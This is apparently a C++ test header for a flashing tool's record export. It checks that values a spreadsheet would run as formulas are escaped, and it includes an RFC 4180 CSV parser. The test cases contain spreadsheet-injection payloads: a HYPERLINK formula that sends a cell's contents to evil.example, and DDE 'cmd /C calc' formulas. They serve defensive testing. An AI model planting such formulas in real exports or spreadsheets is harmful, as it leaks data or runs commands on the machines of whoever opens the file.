// Values a spreadsheet would run as formulas, and a reader of CSV as RFC
// 4180 has it, shared by the tests of every way the records are exported.
#pragma once
#include "records/LocalRecords.h"
#include "records/Record.h"

#include <QString>
#include <QStringList>
#include <QUuid>
#include <gtest/gtest.h>
#include <vector>

namespace zt::test {

struct HostileCase {
    const char* name;
    QString reason;  // the record's reason
    QString image;   // its image path
    QString reasonCell, imageCell; // what a spreadsheet must be given
};

inline std::vector<HostileCase> HostileCases()
{
    const QString plain = QStringLiteral("/images/plain.img");
    return {
        {"hyperlink", QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")"),
         QStringLiteral("=HYPERLINK(\"x\")"), QStringLiteral("'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")"),
         QStringLiteral("'=HYPERLINK(\"x\")")},
        {"plus", QStringLiteral("+1"), plain, QStringLiteral("'+1"), plain},
        {"minus", QStringLiteral("-2+3"), QStringLiteral("-cmd|' /C calc'!A0"), QStringLiteral("'-2+3"),
         QStringLiteral("'-cmd|' /C calc'!A0")},
        {"at", QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"), plain, QStringLiteral("'@SUM(1+1)*cmd|' /C calc'!A0"), plain},
        {"tab", QStringLiteral("\t=1+1"), plain, QStringLiteral("'\t=1+1"), plain},
        {"carriage return", QStringLiteral("\r=1+1"), plain, QStringLiteral("'\r=1+1"), plain},
        {"quote and line break", QStringLiteral("he said \"no\",\nthen left"), QStringLiteral("/images/a \"b\",\r\nc.img"),
         QStringLiteral("he said \"no\",\nthen left"), QStringLiteral("/images/a \"b\",\r\nc.img")},
        {"ordinary", QStringLiteral("Box doesn't answer - try again = later"), plain,
         QStringLiteral("Box doesn't answer - try again = later"), plain},
    };
}

// A record of the table's case n (a failed flash with a status of 1).
inline records::Record HostileRecord(const HostileCase& c, int n)
{
    records::Record r;
    r.id = QUuid::createUuid().toString(QUuid::WithoutBraces);
    r.started = QStringLiteral("2027-01-05T01:02:%1.000Z").arg(n % 60, 2, 10, QLatin1Char('0'));
    r.ended = QStringLiteral("2027-01-05T01:03:00.000Z");
    r.station = QStringLiteral("bench-1");
    r.version = QStringLiteral("1.0.0");
    r.frontEnd = QStringLiteral("cli");
    r.slot = QStringLiteral("ttyUSB0");
    r.port = QStringLiteral("/dev/ttyUSB0");
    r.model = QStringLiteral("QX110");
    r.mac = QStringLiteral("02-5A-7E-00-00-01");
    r.boxIp = QStringLiteral("192.168.250.2");
    r.transport = QStringLiteral("udp");
    r.job = QStringLiteral("flash");
    r.image = c.image;
    r.imageSize = 300000 + n;
    r.imageCrc32 = QStringLiteral("0123ABCD");
    r.outcome = QStringLiteral("failed");
    r.status = 1;
    r.reason = c.reason;
    return r;
}

// Reads CSV as RFC 4180 has it (CRLF between records, a quoted field may
// hold commas, doubled quotes and line breaks); false when it is not valid.
inline bool ParseCsv(const QString& text, std::vector<QStringList>* rows)
{
    rows->clear();
    QStringList row;
    QString field;
    int i = 0;
    const int n = int(text.size());
    bool fieldStarted = false;
    while (i < n) {
        const QChar ch = text[i];
        if (ch == u'"' && field.isEmpty() && !fieldStarted) {
            ++i;
            for (;;) {
                if (i >= n)
                    return false; // an unclosed quote
                if (text[i] == u'"') {
                    if (i + 1 < n && text[i + 1] == u'"') {
                        field += u'"';
                        i += 2;
                        continue;
                    }
                    ++i;
                    break;
                }
                field += text[i++];
            }
            fieldStarted = true;
            if (i < n && text[i] != u',' && text[i] != u'\r')
                return false; // text after a closing quote
            continue;
        }
        if (ch == u'"')
            return false; // a quote inside an unquoted field
        if (ch == u',') {
            row << field;
            field.clear();
            fieldStarted = false;
            ++i;
            continue;
        }
        if (ch == u'\r') {
            if (i + 1 >= n || text[i + 1] != u'\n')
                return false; // a bare CR outside quotes
            row << field;
            rows->push_back(row);
            row.clear();
            field.clear();
            fieldStarted = false;
            i += 2;
            continue;
        }
        if (ch == u'\n')
            return false; // a bare line break outside quotes
        field += ch;
        fieldStarted = true;
        ++i;
    }
    if (fieldStarted || !row.isEmpty()) {
        row << field;
        rows->push_back(row);
    }
    return true;
}

// Writes a record of every case into the SQLite file.
inline bool KeepHostileRecords(const QString& file, const std::vector<HostileCase>& cases, QString* error)
{
    records::LocalRecords local;
    if (!local.open(file, error))
        return false;
    for (int n = 0; n < int(cases.size()); ++n) {
        if (!local.insert(HostileRecord(cases[std::size_t(n)], n), error))
            return false;
    }
    return true;
}

// The CSV of the records KeepHostileRecords wrote, as a spreadsheet must
// be given it: valid, the header, and each case's cells.
inline void ExpectHostileTable(const QString& text, const std::vector<HostileCase>& cases)
{
    std::vector<QStringList> rows;
    ASSERT_TRUE(ParseCsv(text, &rows)) << text.toStdString();
    ASSERT_EQ(rows.size(), cases.size() + 1) << text.toStdString();
    EXPECT_EQ(rows[0], records::Columns());
    const int reason = int(records::Columns().indexOf(QStringLiteral("reason")));
    const int image = int(records::Columns().indexOf(QStringLiteral("image")));
    const int status = int(records::Columns().indexOf(QStringLiteral("status")));
    for (std::size_t n = 0; n < cases.size(); ++n) {
        const QStringList& row = rows[n + 1];
        ASSERT_EQ(row.size(), records::Columns().size()) << cases[n].name;
        EXPECT_EQ(row[reason], cases[n].reasonCell) << cases[n].name;
        EXPECT_EQ(row[image], cases[n].imageCell) << cases[n].name;
        EXPECT_EQ(row[status], QStringLiteral("1")) << cases[n].name;
    }
}

} // namespace zt::test
